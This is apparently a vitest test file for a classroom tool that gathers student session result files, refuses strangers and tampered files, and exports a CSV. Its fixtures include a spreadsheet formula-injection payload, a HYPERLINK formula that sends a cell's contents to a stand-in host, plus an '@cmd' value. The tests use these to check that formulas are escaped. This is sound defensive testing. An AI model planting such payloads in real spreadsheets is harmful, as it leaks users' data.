import { readFileSync, symlinkSync, truncateSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { strToU8, zipSync } from 'fflate';
import { afterAll, describe, expect, it } from 'vitest';
import { readCsvTable } from '../../src/classroom/csv_reader';
import { sessionResultFile, tamperedResultFile } from '../../src/classroom/testing';
import { localIso } from '../../src/session';
import { results } from './results';
import { CapturedIo, removeTempDirs, tempDir, writeFolder } from './test_fixtures';

afterAll(removeTempDirs);

const at = (h: number) => Date.UTC(2027, 2, 14, h, 0, 0);

/** A class's pile as it arrives: renamed, nested, sent twice, with strangers among the files. */
function classFolder(): string {
  return writeFolder(tempDir(), 'inbox', {
    '9B-017_balance.peresult': sessionResultFile({
      sessionId: 's-1',
      studentCode: '9B-017',
      challenges: [{ stageId: 'stork', measure: 'seconds_held', left: 6, right: 5, best: 6 }],
      knowledge: [true, false, true, true],
      checkpoints: [6, 8],
      barrierText: '=HYPERLINK("http://x.example/?leak="&A1,"open")',
      activeMinutes: 20,
      startMs: at(9),
    }),
    'chat/IMG-2027 (1).bin': sessionResultFile({ sessionId: 's-1', studentCode: '9B-017', activeMinutes: 10, startMs: at(8) }),
    'chat/deep/result.txt': sessionResultFile({ sessionId: 's-2', studentCode: '9B-020', ending: 'declined' }),
    'chat/deep/forged.json': sessionResultFile({ sessionId: 's-3', studentCode: '@cmd', rpe: 6, lessonId: 'run-2' }),
    'chat/tampered.peresult': tamperedResultFile({ sessionId: 's-4' }, (p) => (p.studentCode = '9B-999')),
    'chat/photo.png': Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0]),
    'notes.txt': 'bring water',
  });
}

describe('results', () => {
  it('reads a folder recursively by content and prints a summary with every refusal and duplicate', async () => {
    const dir = classFolder();
    const io = new CapturedIo();
    expect(await results([dir], io)).toBe(1);
    expect(io.outLines[0]).toBe('7 files: 3 results from 3 students, 1 duplicate copy left out, 3 files refused, 0 results flagged');
    const refused = io.outLines.filter((l) => l.startsWith('refused '));
    expect(refused.slice(0, 2)).toEqual([
      `refused ${join(dir, 'chat/photo.png')}: not a text file, so not a result file (a PNG picture)`,
      `refused ${join(dir, 'chat/tampered.peresult')}: a result file that is not intact: its digest does not match its payload ("integrity"."value" does not match the payload)`,
    ]);
    expect(refused[2]).toMatch(`refused ${join(dir, 'notes.txt')}: text, but not JSON, so not a result file (`);
    expect(io.outLines).toContain(`duplicate 9B-017 balance-1@1: 2 copies, the newest kept (${join(dir, '9B-017_balance.peresult')})`);
    expect(io.outLines.join('\n')).not.toMatch(/verified/i);
    expect(io.outLines.filter((l) => l.startsWith('9B-017 '))).toEqual([
      `9B-017 | balance-1@1 | ${localIso(new Date(Date.UTC(2027, 2, 14, 9, 20, 0)))} | completed | 20 min | stork seconds_held left 6 right 5 best 6 | knowledge 3 of 4 | effort 6`,
    ]);
    expect(io.outLines.find((l) => l.startsWith('9B-020 '))).toBe(
      `9B-020 | balance-1@1 | ${localIso(new Date(Date.UTC(2027, 2, 14, 8, 0, 20)))} | declined_safety (not_enough_space) | 0.3 min | no quiz`,
    );
  });

  it('writes the CSV: one row per session, numbers as numbers, formulas as text, knowledge empty without a quiz', async () => {
    const dir = classFolder();
    const out = join(tempDir(), 'class.csv');
    const io = new CapturedIo();
    expect(await results([dir, '--csv', out], io)).toBe(1);
    expect(io.outLines.at(-1)).toBe(`wrote 3 rows to ${out}`);
    const bytes = readFileSync(out);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const rows = readCsvTable(bytes.toString('utf8'));
    expect(rows.map((r) => r['student code'])).toEqual(["'@cmd", '9B-017', '9B-020']);
    expect(rows[1]).toMatchObject({
      'challenge 1 left': '6',
      'challenge 1 right': '5',
      'knowledge correct': '3',
      'knowledge total': '4',
      'checkpoint average': '7',
      'barrier text': `'=HYPERLINK("http://x.example/?leak="&A1,"open")`,
      'active minutes': '20',
      copies: '2',
    });
    expect(rows[2]).toMatchObject({ 'knowledge correct': '', 'knowledge total': '', outcome: 'declined_safety' });
  });

  it('flags results for lessons that were not handed out, and keeps their rows', async () => {
    const dir = classFolder();
    const io = new CapturedIo();
    await results([dir, '--lesson', 'balance-1@1', '--csv', '-'], io);
    expect(io.errLines[0]).toMatch(/, 1 result flagged$/);
    expect(io.errLines).toContain(
      `flagged @cmd run-2@1: a lesson that was not handed out: run-2@1 (${join(dir, 'chat/deep/forged.json')})`,
    );
    const rows = readCsvTable(io.outLines.join('\n') + '\n');
    expect(rows).toHaveLength(3);
    expect(rows[0]?.flags).toBe('a lesson that was not handed out: run-2@1');
  });

  it('follows a link to a file, reports a missing path, and refuses a bad --lesson', async () => {
    const dir = tempDir();
    const target = writeFolder(dir, 'a', { 'x.bin': sessionResultFile({ sessionId: 'l' }) });
    symlinkSync(join(target, 'x.bin'), join(dir, 'link'));
    const io = new CapturedIo();
    expect(await results([join(dir, 'link'), join(dir, 'missing')], io)).toBe(1);
    expect(io.outLines[0]).toMatch(/^2 files: 1 result from 1 student, .*1 file refused/);
    expect(io.outLines[1]).toMatch(/^refused .*missing: could not be read \(ENOENT/);
    const bad = new CapturedIo();
    expect(await results([dir, '--lesson', '@2'], bad)).toBe(2);
    expect(bad.errLines[0]).toBe('kelto-pack: --lesson wants ID or ID@VERSION, not "@2"');
  });

  it('refuses a file far larger than any result without reading it, and reads the rest', async () => {
    const dir = writeFolder(tempDir(), 'downloads', { 'result.txt': sessionResultFile({ sessionId: 'r' }) });
    const video = join(dir, 'clip.mp4');
    writeFileSync(video, '');
    truncateSync(video, 9 * 1024 * 1024);
    const io = new CapturedIo();
    expect(await results([dir], io)).toBe(1);
    expect(io.outLines[0]).toMatch(/^2 files: 1 result from 1 student, .*1 file refused/);
    expect(io.outLines[1]).toBe(`refused ${video}: far larger than any result file, so not read (9.0 MB, more than the 8 MB read at most)`);
  });

  it('reads the results inside an archive, as a mail program saves all attachments, and names them by both', async () => {
    const zip = zipSync({
      'inbox/a.peresult': strToU8(sessionResultFile({ sessionId: 'a' })),
      'b.txt': strToU8(sessionResultFile({ sessionId: 'b' })),
    });
    const dir = writeFolder(tempDir(), 'mail', { 'attachments.zip': zip });
    const io = new CapturedIo();
    expect(await results([dir], io)).toBe(0);
    expect(io.outLines[0]).toMatch(/^2 files: 2 results from 1 student, 0 duplicate copies left out, 0 files refused/);
  });
});
